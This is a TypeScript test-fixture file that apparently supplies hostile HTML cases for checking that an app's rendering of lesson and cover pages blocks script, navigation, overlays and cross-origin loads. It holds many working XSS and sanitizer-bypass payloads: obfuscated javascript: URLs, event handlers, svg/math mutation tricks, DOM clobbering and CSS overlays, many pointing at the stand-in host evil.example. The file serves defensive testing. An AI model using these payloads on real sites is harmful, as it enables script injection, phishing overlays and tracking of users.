// Hostile HTML a content server could send, grouped by attack class. As a lesson page, a cover page or a keyword
// explanation none of it may run script, open a dialog, navigate, open a window or load from another origin.

export interface HostileCase {
  /**
   * A label for people reading test output; nothing parses it. It doesn't name its class, because
   * hostileCases adds that beside it as attack. Keep titles distinct within a class, so that a
   * failing case can be told from its neighbours.
   */
  title: string;
  /**
   * Markup exactly as a server would send it, kept as an unparsed string. Unclosed tags, stray end
   * tags and odd nesting are the substance of many cases, so don't tidy, reformat or balance them.
   * For example, the content of a style element is raw text in HTML but is parsed as markup inside
   * svg. The same `</style>` within a quoted attribute can therefore end the element in one
   * context and be harmless attribute text in the other. Closing the tags properly would remove
   * the very ambiguity being tested.
   */
  html: string;
}

/** Where attacks point; nothing may ever be requested from it. */
export const HOSTILE_ORIGIN = 'https://evil.example';
const EVIL = HOSTILE_ORIGIN;

/** The attributes of a picture that needs no network, drawn 300×200. */
export const PICTURE =
  'src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==" width="300" height="200"';

/** Addresses that would run script or load a document in place of the app, with the usual disguises. */
export const SCRIPT_URLS = [
  'javascript:alert(1)',
  ' JaVaScRiPt:alert(1)',
  'java&#x09;script:alert(1)',
  '&#106;avascript:alert(1)',
  '\u2028javascript:alert(1)',
  'vbscript:msgbox(1)',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'data:text/html,<script>alert(1)</script>',
  'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>',
];

/** Every attribute that takes an address, on the elements that follow or load it. */
const URL_PLACES: [string, (url: string) => string][] = [
  ['a href', (url) => `<a href="${url}">link</a>`],
  ['img src', (url) => `<img src="${url}" alt="x">`],
  ['iframe src', (url) => `<iframe src="${url}"></iframe>`],
  ['form action', (url) => `<form action="${url}"><button>send</button></form>`],
  ['button formaction', (url) => `<button formaction="${url}">send</button>`],
  ['input formaction', (url) => `<form><input type="submit" formaction="${url}" value="send"></form>`],
  ['svg a xlink:href', (url) => `<svg><a xlink:href="${url}"><text y="20">svg link</text></a></svg>`],
  ['svg a href', (url) => `<svg><a href="${url}"><rect width="80" height="40"/></a></svg>`],
  ['svg image xlink:href', (url) => `<svg><image xlink:href="${url}" width="50" height="50"/></svg>`],
  ['math href', (url) => `<math href="${url}"><mi>x</mi></math>`],
  [
    'area href',
    (url) => `<map name="u"><area shape="default" href="${url}"></map><img usemap="#u" ${PICTURE}>`,
  ],
];

/**
 * Pairs each place with each address, 11 × 9 = 99 cases, running through all the addresses for one
 * place before moving to the next. 'img src' with 'vbscript:msgbox(1)' gives the title "img src =
 * vbscript:msgbox(1)" and the html `<img src="vbscript:msgbox(1)" alt="x">`. Addresses go in
 * unescaped on purpose: `&#106;avascript:` becomes javascript: only when the HTML parser decodes
 * the reference, and escaping the ampersand would defuse it. Titles keep just the first 24
 * characters of the address, so a new address should differ from the others within that length.
 */
const scriptUrls: HostileCase[] = URL_PLACES.flatMap(([place, html]) =>
  SCRIPT_URLS.map((url) => ({ title: `${place} = ${url.slice(0, 24)}`, html: html(url) })),
);

/** The fragment that once laid itself over the whole app. */
export const OVERLAY =
  '<section style="position:fixed;inset:0;z-index:2147483647;background:rgba(200,0,0,0.5)">overlay</section>';

/**
 * Each key is a class name and also sets the order of hostileCases. The satisfies clause checks
 * every group against HostileCase yet keeps the literal keys; annotating the constant as a Record
 * would widen them to string and AttackClass with them. Several groups depend on how a parser
 * repairs markup: `<!-->` is already a complete, empty comment, so the img after it is a live
 * element, and a link placed directly in a table is moved out in front of it. The clobbering cases
 * mostly need no script, since browsers expose some ids and names as properties of window or
 * document, as with an img named cookie.
 */
export const hostileHtml = {
  scriptElements: [
    { title: 'inline script', html: '<script>alert(1)</script>' },
    { title: 'mixed case', html: '<ScRiPt>alert(1)</sCrIpT>' },
    { title: 'external script', html: `<script src="${EVIL}/x.js"></script>` },
    { title: 'module script', html: `<script type="module">import('${EVIL}/m.js')</script>` },
    { title: 'script in svg', html: '<svg><script>alert(1)</script></svg>' },
  ],
  eventHandlers: [
    { title: 'onerror', html: '<img src="x" onerror="alert(1)">' },
    { title: 'onclick', html: '<p onclick="alert(1)">tap</p><em onclick="alert(1)">tap</em>' },
    { title: 'onpointerdown', html: '<u onpointerdown="alert(1)" ontouchstart="alert(1)">press</u>' },
    { title: 'ontoggle', html: '<details open ontoggle="alert(1)"><summary>s</summary>x</details>' },
    { title: 'onfocus autofocus', html: '<a href="#" autofocus onfocus="alert(1)">f</a>' },
    { title: 'link with a handler', html: `<a href="${EVIL}/" onclick="alert(1)">link</a>` },
    { title: 'svg onbegin', html: '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>' },
    { title: 'body onload', html: '<body onload="alert(1)">b</body>' },
  ],
  scriptUrls,
  namespaces: [
    { title: 'svg link', html: `<svg><a href="${EVIL}/"><rect width="100" height="100"/></a></svg>` },
    {
      title: 'svg use of a data document',
      html: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><a href='javascript:alert(1)'><rect width='100' height='100'/></a></svg>#x"/></svg>`,
    },
    {
      title: 'svg animate sets a link',
      html: '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text y="20">x</text></a></svg>',
    },
    { title: 'svg set of a handler', html: '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>' },
    {
      title: 'foreignObject iframe',
      html: '<svg><foreignObject><iframe srcdoc="<script>alert(1)</script>"></iframe></foreignObject></svg>',
    },
    { title: 'math link', html: '<math href="javascript:alert(1)"><mtext>tap</mtext></math>' },
    {
      title: 'svg closes a paragraph around a style',
      html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    },
    {
      title: 'math table mglyph style',
      html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    },
    {
      title: 'form inside math re-parented',
      html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    },
    {
      title: 'svg title style',
      html: '<svg><title><style><img src=x onerror=alert(1)></style></title></svg>',
    },
  ],
  mutation: [
    {
      title: 'noscript attribute',
      html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    },
    { title: 'template', html: '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>' },
    {
      title: 'nested tables',
      html: '<table><td><table><tr><td><img src=x onerror=alert(1)></td></tr></table><a href="javascript:alert(1)">fostered</a></td></table>',
    },
    {
      title: 'foster-parented link',
      html: `<table><a href="${EVIL}/">fostered</a><tr><td>c</td></tr></table>`,
    },
    { title: 'comment end', html: '<!--><img src=x onerror=alert(1)>-->' },
    { title: 'bad comment end', html: '<!-- --!><img src=x onerror=alert(1)> -->' },
    {
      title: 'select template',
      html: '<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=alert(1)>">',
    },
  ],
  styles: [
    { title: 'overlay', html: OVERLAY },
    {
      title: 'absolute overlay',
      html: '<em style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:9;background:red">x</em>',
    },
    { title: 'sticky', html: '<table style="position:sticky;top:0;z-index:5"><tr><td>s</td></tr></table>' },
    { title: 'open dialog', html: '<dialog open style="inset:0;width:100vw;height:100vh">dialog</dialog>' },
    { title: 'popover', html: '<div popover id="p">popover</div><a href="#p" popovertarget="p">show</a>' },
    { title: 'background url', html: `<em style="background:url(${EVIL}/track.png)">e</em>` },
    {
      title: 'background-image url',
      html: `<a href="#" style="background-image:url('${EVIL}/a.png')">a</a>`,
    },
    { title: 'cursor url', html: `<em style="cursor:url(${EVIL}/c.cur),auto">e</em>` },
    { title: 'image-set', html: `<em style="background-image:image-set(url(${EVIL}/i.png) 1x)">e</em>` },
    {
      title: 'list-style-image script',
      html: '<ul><li style="list-style-image:url(javascript:alert(1))">l</li></ul>',
    },
    { title: 'style import', html: `<style>@import url(${EVIL}/x.css);</style>` },
    { title: 'style element', html: `<style>*{background:url(${EVIL}/bg.png)}</style>` },
    { title: 'stylesheet link', html: `<link rel="stylesheet" href="${EVIL}/x.css">` },
    { title: 'table background', html: `<table background="${EVIL}/bg.png"><tr><td>b</td></tr></table>` },
  ],
  embedding: [
    {
      title: 'form',
      html: `<form action="${EVIL}/f"><input name="q" value="x"><button>send</button></form>`,
    },
    { title: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${EVIL}/">` },
    { title: 'base', html: `<base href="${EVIL}/"><a href="x">relative</a><img src="y.png" alt="y">` },
    { title: 'iframe srcdoc', html: '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>' },
    { title: 'iframe', html: `<iframe src="${EVIL}/"></iframe>` },
    { title: 'object', html: `<object data="${EVIL}/x.svg"></object>` },
    { title: 'embed', html: `<embed src="${EVIL}/x.svg">` },
    { title: 'frameset', html: `<frameset><frame src="${EVIL}/"></frameset>` },
    { title: 'portal', html: `<portal src="${EVIL}/"></portal>` },
    { title: 'prefetch', html: `<link rel="prefetch" href="${EVIL}/p">` },
    {
      title: 'new window',
      html: `<a href="${EVIL}/" target="_blank" ping="${EVIL}/ping">open</a><a href="${EVIL}/" download>dl</a>`,
    },
    { title: 'button of another form', html: `<button form="f" formaction="${EVIL}/">x</button>` },
  ],
  clobbering: [
    {
      title: 'window global by id',
      html: '<div id="YT">y</div><a id="onYouTubeIframeAPIReady" href="#">r</a>',
    },
    { title: 'document by name', html: '<img name="cookie" alt="c"><img name="getElementById" alt="g">' },
    { title: 'location', html: `<a id="location" href="${EVIL}/">l</a>` },
    { title: 'app root', html: '<div id="root">r</div>' },
    {
      title: 'two ids make a collection',
      html: '<a id="x"></a><a id="x" name="y" href="javascript:alert(1)">x</a>',
    },
    { title: 'form names', html: '<form name="body"><input name="attributes"></form>' },
  ],
  imageMaps: [
    {
      title: 'area to another site',
      html: `<map name="m"><area shape="rect" coords="0,0,300,200" href="https://example.com/x"></map><img usemap="#m" ${PICTURE}>`,
    },
    {
      title: 'area to a new window',
      html: `<map name="n"><area shape="default" href="${EVIL}/" target="_blank"></map><img usemap="#n" ${PICTURE}>`,
    },
    {
      title: 'area with a handler',
      html: `<map name="o"><area shape="default" href="#" onclick="alert(1)"></map><img usemap="#o" ${PICTURE}>`,
    },
    {
      title: 'map named like the app',
      html: `<map name="root"><area shape="default" href="${EVIL}/"></map><img usemap="#root" ${PICTURE}>`,
    },
    {
      title: 'picture in a link',
      html: `<a href="${EVIL}/"><img ${PICTURE} ismap></a>`,
    },
  ],
} satisfies Record<string, readonly HostileCase[]>;

/**
 * Derived from the object's keys, so a new group joins the union, and the flattened list, without
 * an edit here. The type is also needed for the cast below, because Object.entries types its keys
 * as plain string. The list then copies each case with its class in front: the sticky table
 * becomes { attack: 'styles', title: 'sticky', html: … }. As the case is spread after attack, a
 * field of that name added to HostileCase would overwrite the class.
 */
export type AttackClass = keyof typeof hostileHtml;

/** Every case with its class, in one list. */
export const hostileCases = (Object.entries(hostileHtml) as [AttackClass, readonly HostileCase[]][]).flatMap(
  ([attack, cases]) => cases.map((item) => ({ attack, ...item })),
);
